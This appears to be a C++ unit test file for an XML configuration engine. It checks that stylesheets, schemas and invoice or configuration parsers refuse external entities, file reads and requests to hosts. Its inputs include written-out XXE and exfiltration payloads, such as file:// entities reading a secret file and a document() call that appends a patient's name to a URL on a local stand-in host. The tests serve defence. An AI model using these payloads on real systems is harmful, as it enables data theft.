// What the Trust Center's stylesheets and schemas may read: the documents of
// the configuration's own package (and the bundle's resources), never a local
// file elsewhere nor a host. A recording peer on 127.0.0.1 stands for the
// outside host; it must never be reached.
#include <gtest/gtest.h>

#include <cstdlib>
#include <map>
#include <memory>
#include <string>
#include <vector>

#include <libxml/parser.h>

#include "foundation/Exception.h"
#include "foundation/Handles.h"
#include "model/Config.h"
#include "model/ConfigParser.h"
#include "model/DocumentLoader.h"
#include "model/EntityLoader.h"
#include "model/SimpleInvoice.h"
#include "model/XmlDoc.h"
#include "model/XmlErrors.h"
#include "tests/support/EngineSetup.h"
#include "tests/support/HttpPeer.h"
#include "tests/support/ModelSupport.h"
#include "tests/support/ProcessGuards.h"

using namespace dorvel::kolvan;

namespace {

// Each test gets its own folder and its own peer, so files and recorded requests do not carry
// over. The peer is a member and is already there when SetUp runs, which needs its URL for the
// text of ext.dtd. A test drives a refused read, looks for the ERROR record that names the URI,
// and at the end expects that the peer saw no request.
class OutsideReads : public kvtest::ModelTest {
protected:
    void SetUp() override {
        ModelTest::SetUp();
        // As the engine does: libxml2's and libxslt's reports become records.
        InstallXmlErrorLog();
        // SECRET-CONTENT is the marker the tests search for: wherever it turns up in a result or
        // in the log, one of these files was read.
        kvtest::WriteFile(dir_.file("secret.txt"), "SECRET-CONTENT");
        kvtest::WriteFile(dir_.file("secret.xml"), "<secret>SECRET-CONTENT</secret>");
        // The file does not hold the marker itself. Only a parser that resolves &ex; would bring
        // it in from secret.txt.
        kvtest::WriteFile(dir_.file("entity.xml"), "<!DOCTYPE r [<!ENTITY ex SYSTEM \"file://" +
                                                       dir_.file("secret.txt") + "\">]><r>&ex;</r>");
        // Here the DTD file itself must be refused, before the declaration in it that points at
        // the peer can matter.
        kvtest::WriteFile(dir_.file("ext.dtd"), "<!ENTITY leak SYSTEM \"" + remote_.Url("/dtd-leak") + "\">");
    }

    // Every request that reached the recording peer.
    std::vector<std::string> Hits() {
        // Comparing the request lines with an empty list, instead of counting them, makes a
        // failure print what was asked for.
        std::vector<std::string> lines;
        for (const auto& request : remote_.Requests()) lines.push_back(request.RequestLine());
        return lines;
    }

    kvtest::TempDir dir_;
    // Were it reached, it would record the request and answer with a document.
    kvtest::HttpScriptPeer remote_{kvtest::script::Connections({{kvtest::script::Send(
        "HTTP/1.0 200 OK\r\nContent-Type: application/xml\r\nContent-Length: 26\r\n\r\n"
        "<remote>REMOTE-TEXT</remote>")}})};
};

// The only name attribute in this schema is on the element, so copying it gives the <out
// name="lookup"/> that the first test expects.
const char* const kLookup = R"(<xs:schema xmlns:xs="http://www.w3.org/2001/XMLSchema">
  <xs:element name="lookup" type="xs:string"/></xs:schema>)";

// The configuration's package: a rule whose transformer is the stylesheet,
// with a schema that the stylesheet may read.
ConfigPtr PackageWith(const std::string& stylesheet, const std::string& lookup = kLookup) {
    // Validator and transformer are added with null content. Their text comes from the package
    // loader when the document cache is loaded below.
    auto config = std::make_shared<Config>();
    auto rule = std::make_shared<Rule>();
    rule->set_version("v1");
    rule->AddValidator(std::make_shared<Validator>("lookup.xsd", nullptr));
    rule->AddTransformer(std::make_shared<Transformer>("reader.xsl", nullptr));
    config->AddRule(rule);
    // The first test calls this function once per row with no Reset in between, so each Init has
    // to put the new configuration in place of the one before.
    RefDocumentLoader::Init(config);
    // The map keys are the names given to the validator and the transformer, and also the names by
    // which document() asks for them.
    auto package = std::make_shared<FileMapDocumentLoader>(std::map<std::string, std::string>{
        {"lookup.xsd", lookup}, {"reader.xsl", stylesheet}});
    config->ReloadDocumentCache(package, package);
    return config;
}

// The expression is pasted unescaped into a double-quoted attribute, so it must quote its strings
// with single quotes and hold no double quote, & or <. What it selects lands in <out>: an
// attribute node becomes an attribute of it, a number becomes its text.
std::string Reading(const std::string& select) {
    return R"(<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
  <xsl:template match="/"><out><xsl:copy-of select=")" +
           select + R"("/></out></xsl:template></xsl:stylesheet>)";
}

}  // namespace

TEST_F(OutsideReads, StylesheetsReadOnlyTheConfigurationsPackage) {
    const auto invoice = std::make_shared<XmlDoc>(std::string("<invoice><name>Muster</name></invoice>"));
    const std::string peer = remote_.Url("");
    const struct {
        const char* what;
        std::string select;
        std::string uri;  // named by the ERROR record
    } refused[] = {
        {"a file: URI", "document('file://" + dir_.file("secret.xml") + "')", dir_.file("secret.xml")},
        {"an absolute path", "document('" + dir_.file("secret.xml") + "')", dir_.file("secret.xml")},
        {"a file holding an external entity", "document('file://" + dir_.file("entity.xml") + "')",
         dir_.file("entity.xml")},
        {"a name in the working folder", "document('secret.xml')", "secret.xml"},
        {"a host, with the patient's name",
         "document(concat('" + peer + "/leak?name=', /invoice/name))", peer + "/leak"},
        {"a host with user information and a fragment",
         "document(concat('http://kv:secret@127.0.0.1:" + std::to_string(remote_.port()) + "/f#', /invoice/name))",
         "http://127.0.0.1:" + std::to_string(remote_.port()) + "/f"},
        {"a file, with the patient's name",
         "document(concat('file://" + dir_.file("secret.xml") + "?name=', /invoice/name))", dir_.file("secret.xml")},
        {"a host in capitals", "document('" + remote_.Url("/caps") + "')", remote_.Url("/caps")},
        {"ftp", "document('ftp://127.0.0.1:" + std::to_string(remote_.port()) + "/x.xml')",
         "ftp://127.0.0.1:" + std::to_string(remote_.port()) + "/x.xml"},
        {"a second argument as base", "document('secret.xml', document('file://" + dir_.file("x.xml") + "'))",
         dir_.file("x.xml")},
    };
    kvtest::ScopedWorkingDir cwd(dir_.path());
    for (const auto& row : refused) {
        SCOPED_TRACE(row.what);
        ClearLog();
        const ConfigPtr config = PackageWith(Reading(row.select));
        const XslDocPtr stylesheet = config->GetXslFromCache("reader.xsl");
        ASSERT_NE(nullptr, stylesheet);
        ASSERT_NE(nullptr, stylesheet->get_doc()) << Log();
        const XmlDocPtr result = stylesheet->Transform(invoice);
        // Refused, and the transformation fails: nothing of it goes on.
        EXPECT_EQ(nullptr, result) << result->ToString();
        if (result) {
            EXPECT_EQ(std::string::npos, result->ToString().find("SECRET-CONTENT"));
        }
        const std::string log = Log();
        EXPECT_NE(std::string::npos, log.find(row.uri)) << log;
        EXPECT_NE(std::string::npos, log.find(" ERROR ")) << log;
        EXPECT_EQ(std::string::npos, log.find("SECRET-CONTENT")) << log;
        // The records name the address without the patient's data.
        EXPECT_EQ(std::string::npos, log.find("Muster")) << log;
        EXPECT_EQ(std::string::npos, log.find("secret@")) << log;
    }
    EXPECT_EQ(std::vector<std::string>{}, Hits());

    // The package's own documents are served, parsed without entities: a
    // package document with an external entity keeps the reference.
    const std::string withEntity = "<!DOCTYPE xs:schema [<!ENTITY ex SYSTEM \"file://" +
                                   dir_.file("secret.txt") + "\">]>" + kLookup;
    for (const std::string& lookup : {std::string(kLookup), withEntity}) {
        ClearLog();
        const ConfigPtr config = PackageWith(Reading("document('lookup.xsd')//*[local-name()='element']/@name"), lookup);
        const XmlDocPtr result = config->GetXslFromCache("reader.xsl")->Transform(invoice);
        ASSERT_NE(nullptr, result) << Log();
        EXPECT_NE(std::string::npos, result->ToString().find("<out name=\"lookup\"/>")) << result->ToString();
        EXPECT_EQ(std::string::npos, result->ToString().find("SECRET-CONTENT"));
        EXPECT_EQ(std::string::npos, Log().find("refused")) << Log();
    }
    // The stylesheet itself, by its package name.
    const ConfigPtr config = PackageWith(Reading("count(document('reader.xsl')/*)"));
    const XmlDocPtr result = config->GetXslFromCache("reader.xsl")->Transform(invoice);
    ASSERT_NE(nullptr, result) << Log();
    EXPECT_NE(std::string::npos, result->ToString().find("<out>1</out>")) << result->ToString();

    // Without a configuration there is no package: nothing is read.
    RefDocumentLoader::Reset();
    ClearLog();
    XslDoc alone(Reading("document('lookup.xsd')"));
    EXPECT_EQ(nullptr, alone.Transform(invoice));
    EXPECT_NE(std::string::npos, Log().find("lookup.xsd")) << Log();
    EXPECT_EQ(std::vector<std::string>{}, Hits());
}

TEST_F(OutsideReads, SchemasIncludeOnlyFromThePackageAndTheResources) {
    const std::string peer = remote_.Url("");
    const auto schema = [](const std::string& body, const std::string& prolog = "") {
        return prolog + R"(<xs:schema xmlns:xs="http://www.w3.org/2001/XMLSchema" targetNamespace="urn:t"
    xmlns:t="urn:t" elementFormDefault="qualified">)" + body + "</xs:schema>";
    };
    const std::string types = schema(R"(<xs:simpleType name="code"><xs:restriction base="xs:int"/></xs:simpleType>)");
    const auto including = [&](const std::string& location) {
        return schema(R"(<xs:include schemaLocation=")" + location + R"("/>
  <xs:element name="a" type="t:code"/>)");
    };
    const std::string remoteEntity = schema(
        R"(<xs:simpleType name="code"><xs:restriction base="xs:int"/></xs:simpleType>)",
        "<!DOCTYPE xs:schema [<!ENTITY % ext SYSTEM \"" + peer + "/pe-leak?name=Muster\"> %ext;]>");
    const std::string fileEntity = schema(
        R"(<xs:simpleType name="code"><xs:restriction base="xs:int"/></xs:simpleType>)",
        "<!DOCTYPE xs:schema [<!ENTITY % ext SYSTEM \"file://" + dir_.file("ext.dtd") + "\"> %ext;]>");
    const std::string generalEntity = schema(
        R"(<xs:annotation><xs:documentation>&ex;</xs:documentation></xs:annotation>
  <xs:simpleType name="code"><xs:restriction base="xs:int"/></xs:simpleType>)",
        "<!DOCTYPE xs:schema [<!ENTITY ex SYSTEM \"file://" + dir_.file("secret.txt") + "\">]>");
    kvtest::WriteFile(dir_.file("types"), types);
    kvtest::WriteFile(dir_.file("types.xsd"), types);

    const struct {
        const char* what;
        std::string top;                        // compiled from memory
        std::map<std::string, std::string> package;
        std::string uri;                        // named by the ERROR record
        bool entityOnly = false;                // the include itself is read
    } refused[] = {
        {"an http include named .xsd", including(peer + "/types.xsd"), {}, peer + "/types.xsd"},
        {"an http include without .xsd", including(peer + "/types"), {}, peer + "/types"},
        {"an http include with user information and the patient's name",
         including("http://kv:secret@127.0.0.1:" + std::to_string(remote_.port()) + "/t.xsd?name=Muster"), {},
         peer + "/t.xsd"},
        {"a name read from the working folder, with the patient's name", including("types?name=Muster"), {},
         "types"},
        {"an http import without .xsd",
         schema(R"(<xs:import namespace="urn:r" schemaLocation=")" + peer + R"(/remote"/>)"), {}, peer + "/remote"},
        {"an https include", including("https://127.0.0.1:" + std::to_string(remote_.port()) + "/t"), {},
         "https://127.0.0.1:" + std::to_string(remote_.port()) + "/t"},
        {"an included schema with an external parameter entity on a host", including("types.xsd"),
         {{"types.xsd", remoteEntity}}, peer + "/pe-leak", true},
        {"an included schema with an external parameter entity in a file", including("types.xsd"),
         {{"types.xsd", fileEntity}}, dir_.file("ext.dtd"), true},
        {"an included schema with an external entity", including("types.xsd"), {{"types.xsd", generalEntity}},
         dir_.file("secret.txt"), true},
        {"a name read from the working folder", including("types"), {}, "types"},
        {"a file outside the resources", including("file://" + dir_.file("types.xsd")), {}, dir_.file("types.xsd")},
        {"an absolute path outside the resources", including(dir_.file("types.xsd")), {}, dir_.file("types.xsd")},
    };
    kvtest::ScopedWorkingDir cwd(dir_.path());
    for (const auto& row : refused) {
        SCOPED_TRACE(row.what);
        ClearLog();
        auto config = std::make_shared<Config>();
        RefDocumentLoader::Init(config);
        RefDocumentLoader::RegisterRefDocLoader(std::make_shared<FileMapDocumentLoader>(row.package));
        XsdDoc compiled(row.top);
        const std::string log = Log();
        EXPECT_NE(std::string::npos, log.find(row.uri + " refused")) << log;
        EXPECT_NE(std::string::npos, log.find(" ERROR ")) << log;
        EXPECT_EQ(std::string::npos, log.find("SECRET-CONTENT")) << log;
        EXPECT_EQ(std::string::npos, log.find("Muster")) << log;
        EXPECT_EQ(std::string::npos, log.find("secret@")) << log;
        if (row.entityOnly) {
            // Only the entity is left out.
            ASSERT_NE(nullptr, compiled.get_doc()) << log;
            EXPECT_TRUE(compiled.Validate(std::make_shared<XmlDoc>(std::string("<a xmlns='urn:t'>1</a>"))));
        } else if (compiled.get_doc()) {
            // The include was skipped: its type is not there.
            EXPECT_FALSE(compiled.Validate(std::make_shared<XmlDoc>(std::string("<a xmlns='urn:t'>1</a>"))));
        }
        RefDocumentLoader::Reset();
    }
    EXPECT_EQ(std::vector<std::string>{}, Hits());

    // A schema name that nothing resolves is named without its query too.
    ClearLog();
    RefDocumentLoader::Init(std::make_shared<Config>());
    XsdDoc unresolved(including("types.xsd?name=Muster"));
    EXPECT_NE(std::string::npos, Log().find("[types.xsd][not resolved")) << Log();
    EXPECT_EQ(std::string::npos, Log().find("Muster")) << Log();
    RefDocumentLoader::Reset();

    // The reference resolution keeps serving the package's documents.
    auto config = std::make_shared<Config>();
    RefDocumentLoader::Init(config);
    RefDocumentLoader::RegisterRefDocLoader(
        std::make_shared<FileMapDocumentLoader>(std::map<std::string, std::string>{{"types.xsd", types}}));
    ClearLog();
    XsdDoc fromPackage(including("types.xsd"));
    ASSERT_NE(nullptr, fromPackage.get_doc()) << Log();
    EXPECT_TRUE(fromPackage.Validate(std::make_shared<XmlDoc>(std::string("<a xmlns='urn:t'>1</a>"))));
    EXPECT_FALSE(fromPackage.Validate(std::make_shared<XmlDoc>(std::string("<a xmlns='urn:t'>x</a>"))));
    RefDocumentLoader::Reset();

    // And the files of the bundle's resources may be read by their paths.
    kvtest::TempDir resources;
    kvtest::WriteFile(resources.file("types.xsd"), types);
    kvtest::WriteFile(resources.file("top.xsd"), including("types.xsd"));
    XsdDoc before;
    before.LoadFromFile(resources.file("top.xsd"));
    EXPECT_EQ(nullptr, before.get_doc());
    InstallExternalEntityLoader(resources.path());
    XsdDoc inResources;
    inResources.LoadFromFile(resources.file("top.xsd"));
    ASSERT_NE(nullptr, inResources.get_doc()) << Log();
    EXPECT_TRUE(inResources.Validate(std::make_shared<XmlDoc>(std::string("<a xmlns='urn:t'>1</a>"))));
    // A link out of them is followed to where it leads, and refused there.
    ASSERT_EQ(0, ::symlink(dir_.file("types.xsd").c_str(), resources.file("linked.xsd").c_str()));
    kvtest::WriteFile(resources.file("top-linked.xsd"), including("linked.xsd"));
    ClearLog();
    XsdDoc linked;
    linked.LoadFromFile(resources.file("top-linked.xsd"));
    EXPECT_EQ(nullptr, linked.get_doc());
    EXPECT_NE(std::string::npos, Log().find(resources.file("linked.xsd") + " refused")) << Log();
    EXPECT_EQ(std::vector<std::string>{}, Hits());
}

// The invoice summary (read from the duplicate check's output) and the Trust
// Center's configuration are read without what their entities and document
// types name: no file is read, no host is reached.
TEST_F(OutsideReads, InvoiceSummariesAndConfigurationsReadNoEntity) {
    const std::string peer = remote_.Url("");
    const std::string general = "<!ENTITY ex SYSTEM \"file://" + dir_.file("secret.txt") + "\">";
    const struct {
        const char* what;
        std::string subset;  // the document type's, around root: %s
    } rows[] = {
        {"a file entity", "<!DOCTYPE %s [" + general + "]>"},
        {"a host entity", "<!DOCTYPE %s [<!ENTITY ex SYSTEM \"" + peer + "/general\">]>"},
        {"a parameter entity on a host", "<!DOCTYPE %s [<!ENTITY % p SYSTEM \"" + peer + "/pe\"> %p;" + general + "]>"},
        {"a parameter entity in a file",
         "<!DOCTYPE %s [<!ENTITY % p SYSTEM \"file://" + dir_.file("ext.dtd") + "\"> %p;" + general + "]>"},
        {"the document type on a host", "<!DOCTYPE %s SYSTEM \"" + peer + "/dtd\">"},
    };
    const auto prolog = [](std::string subset, const char* root) {
        return subset.replace(subset.find("%s"), 2, root);
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.what);
        ClearLog();
        const auto invoice = SimpleInvoiceXmlParser().Parse(
            prolog(row.subset, "keys") + "<keys><ID>a&ex;z</ID><Amount>1.00</Amount></keys>");
        if (invoice) {
            EXPECT_EQ(std::string::npos, invoice->get_id().find("SECRET")) << invoice->get_id();
        }
        auto config = std::make_shared<Config>();
        ConfigXmlParser().Parse(prolog(row.subset, "config") +
                                    "<config timestamp=\"7\" url_down=\"http://down\">&ex;<centers><center "
                                    "TCid=\"1\" label=\"a\" labelNEW=\"b\"/></centers></config>",
                                config);
        EXPECT_EQ(std::string::npos, config->get_timestamp().find("SECRET"));
        EXPECT_EQ(std::string::npos, Log().find("SECRET-CONTENT")) << Log();
    }
    EXPECT_EQ(std::vector<std::string>{}, Hits());
}

// Run by EntryPoints.EachInstallsTheEntityLoaderBeforeItsFirstParse in a
// fresh process: the entry point KV_ENTRY (invoice, config; none as the
// control) parses first, then a parse with entity substitution asks for a
// file, which only the loader refuses.
TEST(EntryPointsChild, DISABLED_FirstParseOfAnEntryPoint) {
    const std::string entry = std::getenv("KV_ENTRY");
    if (entry == "invoice") {
        SimpleInvoiceXmlParser().Parse("<keys><ID>1</ID></keys>");
    } else if (entry == "config") {
        ConfigXmlParser().Parse("<config timestamp=\"1\"/>", std::make_shared<Config>());
    }
    kvtest::TempDir dir;
    kvtest::WriteFile(dir.file("secret.txt"), "SECRET-CONTENT");
    const std::string probe = "<!DOCTYPE r [<!ENTITY ex SYSTEM \"file://" + dir.file("secret.txt") + "\">]><r>&ex;</r>";
    const dorvel::common::XmlDocHandle doc(
        xmlReadMemory(probe.data(), int(probe.size()), nullptr, nullptr, XML_PARSE_NOENT | XML_PARSE_NOERROR));
    const dorvel::common::XmlCharHandle text(doc ? xmlNodeGetContent(xmlDocGetRootElement(doc.get())) : nullptr);
    const std::string read = text ? reinterpret_cast<const char*>(text.get()) : "";
    EXPECT_EQ(entry == "none", read.find("SECRET-CONTENT") != std::string::npos) << read;
}

TEST(EntryPoints, EachInstallsTheEntityLoaderBeforeItsFirstParse) {
    kvtest::ExpectChildPasses("EntryPointsChild.DISABLED_FirstParseOfAnEntryPoint",
                              {"KV_ENTRY=none", "KV_ENTRY=invoice", "KV_ENTRY=config"});
}
